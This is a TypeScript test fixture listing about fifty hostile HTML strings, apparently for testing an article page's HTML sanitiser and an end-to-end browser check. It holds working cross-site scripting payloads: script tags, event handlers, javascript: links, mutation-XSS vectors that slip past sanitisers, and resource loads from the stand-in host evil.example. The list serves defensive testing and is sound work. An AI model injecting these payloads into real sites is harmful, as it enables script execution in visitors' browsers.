/**
 * Hostile HTML as the back office might store it, for the cleaning of the article page (content.test.ts)
 * and for the page in a browser with its policy taken away (content.e2e.ts). Each payload that would run
 * calls `alert` (or `msgbox`) or asks `evil.example` for something, so that a browser shows whether any
 * of it ran.
 */
export const FOREIGN_HOST = 'evil.example'
const FOREIGN = `http://${FOREIGN_HOST}`

export const HOSTILE_HTML: Array<[string, string]> = [
  ['script tag', '<script>alert(1)</script>'],
  ['script with a source', `<script src="${FOREIGN}/x.js"></script>`],
  ['script in upper case', '<SCRIPT>alert(1)</SCRIPT>'],
  ['script split by a script', '<scr<script>ipt>alert(1)</scr</script>ipt>'],
  ['img onerror', '<img src=x onerror=alert(1)>'],
  ['img onerror, no quotes or spaces', '<img/src="x"/onerror=alert(1)>'],
  ['body onload', '<body onload=alert(1)>'],
  ['svg onload', '<svg onload=alert(1)>'],
  ['svg with a script', '<svg><script>alert(1)</script></svg>'],
  [
    'svg animate to a script link',
    '<svg><a><animate attributeName=href values=javascript:alert(1) /><text y=20>x</text></a></svg>',
  ],
  ['svg xlink:href', '<svg><a xlink:href="javascript:alert(1)"><text y="20">x</text></a></svg>'],
  ['svg use of a foreign file', `<svg><use href="${FOREIGN}/sprite.svg#a"/></svg>`],
  ['math link', '<math><mtext><a href="javascript:alert(1)">x</a></mtext></math>'],
  ['math mglyph style trick', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['javascript: link', '<a href="javascript:alert(1)">点我</a>'],
  ['javascript: link with entities', '<a href="&#106;avascript:alert(1)">点我</a>'],
  ['javascript: link with a tab', '<a href="java\tscript:alert(1)">点我</a>'],
  ['javascript: link in upper case', '<a href="JaVaScRiPt:alert(1)">点我</a>'],
  ['vbscript: link', '<a href="vbscript:msgbox(1)">点我</a>'],
  ['data:text/html link', '<a href="data:text/html,<script>alert(1)</script>">点我</a>'],
  ['link with a handler', '<a href="https://a.cn" onclick="alert(1)" onmouseover="alert(1)">链接</a>'],
  ['iframe', `<iframe src="${FOREIGN}/"></iframe>`],
  ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['object', `<object data="${FOREIGN}/x.swf"></object>`],
  ['embed', `<embed src="${FOREIGN}/x.swf">`],
  ['form with a button', `<form action="${FOREIGN}/"><button>提交</button></form>`],
  [
    'formaction',
    `<button formaction="javascript:alert(1)">x</button><input type=image formaction="${FOREIGN}/">`,
  ],
  ['input autofocus onfocus', '<input autofocus onfocus=alert(1)>'],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=${FOREIGN}/">`],
  ['base', `<base href="${FOREIGN}/"><a href="/x">x</a>`],
  ['link stylesheet', `<link rel="stylesheet" href="${FOREIGN}/x.css">`],
  ['style with a foreign picture', `<style>body{background:url(${FOREIGN}/bg.png)}</style>`],
  ['style with @import', `<style>@import "${FOREIGN}/x.css";</style>`],
  ['inline style with url()', `<p style="background:url(${FOREIGN}/p.png)">段落</p>`],
  ['foreign picture', `<img src="${FOREIGN}/a.png">`],
  ['protocol-relative picture', `<img src="//${FOREIGN_HOST}/a.png">`],
  ['srcset', `<img src="/files/a.png" srcset="${FOREIGN}/a.png 2x">`],
  [
    'background attribute',
    `<table background="${FOREIGN}/t.png"><tr><td background="${FOREIGN}/d.png">x</td></tr></table>`,
  ],
  ['video poster', `<video poster="${FOREIGN}/v.png"></video>`],
  ['audio source', `<audio src="${FOREIGN}/a.mp3" autoplay></audio>`],
  ['picture source', `<picture><source srcset="${FOREIGN}/a.webp"><img src="/files/a.png"></picture>`],
  ['details ontoggle', '<details open ontoggle=alert(1)>x</details>'],
  ['mutation: noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  [
    'mutation: nested forms',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  ],
  ['mutation: svg p style', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
  ['mutation: textarea', '<textarea><img title="</textarea><img src=x onerror=alert(1)>"></textarea>'],
  ['unclosed tags', '<p><b><i><img src=x onerror=alert(1)'],
  ['nested and unclosed script', '<<script>script>alert(1)//<</script>/script>'],
  ['template', '<template><img src=x onerror=alert(1)></template>'],
  ['a handler in a data picture', '<img src="data:image/svg+xml,<svg onload=alert(1)>">'],
]
